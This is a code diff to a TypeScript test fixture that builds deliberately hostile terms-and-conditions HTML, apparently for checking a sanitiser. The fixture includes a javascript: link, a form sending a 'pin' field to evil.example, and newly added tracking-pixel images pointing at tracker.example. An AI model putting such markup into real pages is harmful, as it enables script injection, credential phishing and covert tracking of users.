@@ -5,7 +5,7 @@ import type { FastifyInstance } from 'fastify';
 import { bodyOf, refuse } from './replies';
 import { TERMS_HTML, type DevState } from './state';
 
-/** Terms that try every trick: a script, an event handler, a javascript: link, a form. */
+/** Terms that try every trick: a script, an event handler, a javascript: link, a form, tracking pictures. */
 export const HOSTILE_TERMS_HTML = [
   '<h2>Terms &amp; Conditions</h2>',
   '<p>Play responsibly.</p>',
@@ -14,6 +14,7 @@ export const HOSTILE_TERMS_HTML = [
   '<p><a href="javascript:window.__termsLinkRan = true">Claim your bonus</a></p>',
   '<p><a href="https://zelvora.example/rules">Full rules</a></p>',
   '<form action="https://evil.example"><input name="pin"></form>',
+  '<p><img src="https://tracker.example/pixel.gif?read=terms" alt="pixel"><img srcset="https://tracker.example/wide.gif 2x"></p>',
 ].join('');
 
 const SAMPLES: Record<string, string> = { default: TERMS_HTML, hostile: HOSTILE_TERMS_HTML };
